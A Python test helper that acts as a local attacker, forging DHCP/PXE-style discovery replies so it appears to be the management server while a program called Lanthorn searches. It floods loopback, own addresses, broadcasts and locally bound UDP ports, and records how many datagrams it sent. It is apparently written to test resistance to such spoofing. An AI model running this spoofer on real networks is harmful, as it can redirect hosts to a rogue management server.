#!/usr/bin/python3
"""A local user forging discovery replies: runs inside the machine (as any
user) while Lanthorn searches, and claims to be the management server.

Every `--interval` seconds for `--seconds` it sends a final "ManageObj"
answer with its own server address and port list:
  broadcast phase  (message type 2) to 127.0.0.1:68, to each --own address
                   port 68 and to each --bcast address port 68 (a subnet
                   broadcast, which the machine also delivers to itself);
  port-4011 phase  (message type 104) to every UDP socket bound on an --own
                   address (found in /proc/net/udp), except port 68 and its own.
It sends from --sport (0: any port; below 1024 only root may). --record gets
a JSON object counting the datagrams that left, by kind.
"""

import argparse
import json
import os
import socket
import struct
import time


def reply(mtype, mac, server, ports):
    msg = bytearray(548)
    msg[0], msg[1], msg[2] = 2, 1, 6
    msg[4:8] = b"\x13\x37\x13\x37"
    msg[28:34] = bytes(int(x, 16) for x in mac.split(":"))
    msg[236:240] = bytes([99, 130, 83, 99])
    raw = b"".join(struct.pack("<H", p) for p in ports)
    opts = bytes([53, 1, mtype, 54, 4]) + socket.inet_aton(server)
    opts += bytes([60, 9]) + b"ManageObj" + bytes([128, len(raw)]) + raw + bytes([255])
    msg[240:240 + len(opts)] = opts
    return bytes(msg)


def bound_ports(own, skip):
    """Local UDP ports bound on one of the `own` addresses."""
    out = set()
    try:
        with open("/proc/net/udp") as f:
            next(f)
            for line in f:
                local = line.split()[1]
                addr_hex, port_hex = local.split(":")
                addr = socket.inet_ntoa(struct.pack("<I", int(addr_hex, 16)))
                port = int(port_hex, 16)
                if addr in own and port not in skip:
                    out.add((addr, port))
    except OSError:
        pass
    return sorted(out)


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("--mac", required=True)
    ap.add_argument("--server", default="127.0.0.1")
    ap.add_argument("--ports", default=",".join(str(3000 + i) for i in range(17)))
    ap.add_argument("--own", action="append", default=[])
    ap.add_argument("--bcast", action="append", default=[])
    ap.add_argument("--sport", type=int, default=0)
    ap.add_argument("--seconds", type=float, default=10)
    ap.add_argument("--interval", type=float, default=0.02)
    ap.add_argument("--record", required=True)
    a = ap.parse_args()
    ports = [int(p) for p in a.ports.split(",")]
    offer, ident = reply(2, a.mac, a.server, ports), reply(104, a.mac, a.server, ports)

    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_BROADCAST, 1)
    s.bind(("0.0.0.0", a.sport))
    mine = s.getsockname()[1]
    sent = {"loopback": 0, "own": 0, "bcast": 0, "4011": 0, "uid": os.getuid(), "sport": mine}

    def send(kind, data, to):
        try:
            s.sendto(data, to)
            sent[kind] += 1
        except OSError:
            pass

    end = time.monotonic() + a.seconds
    while time.monotonic() < end:
        send("loopback", offer, ("127.0.0.1", 68))
        for addr in a.own:
            send("own", offer, (addr, 68))
        for addr in a.bcast:
            send("bcast", offer, (addr, 68))
        for addr, port in bound_ports(set(a.own), {68, mine}):
            send("4011", ident, (addr, port))
        # replaced whole: the test may read it while the spoofer goes on
        with open(a.record + ".new", "w") as f:
            json.dump(sent, f)
        os.replace(a.record + ".new", a.record)
        time.sleep(a.interval)


if __name__ == "__main__":
    main()
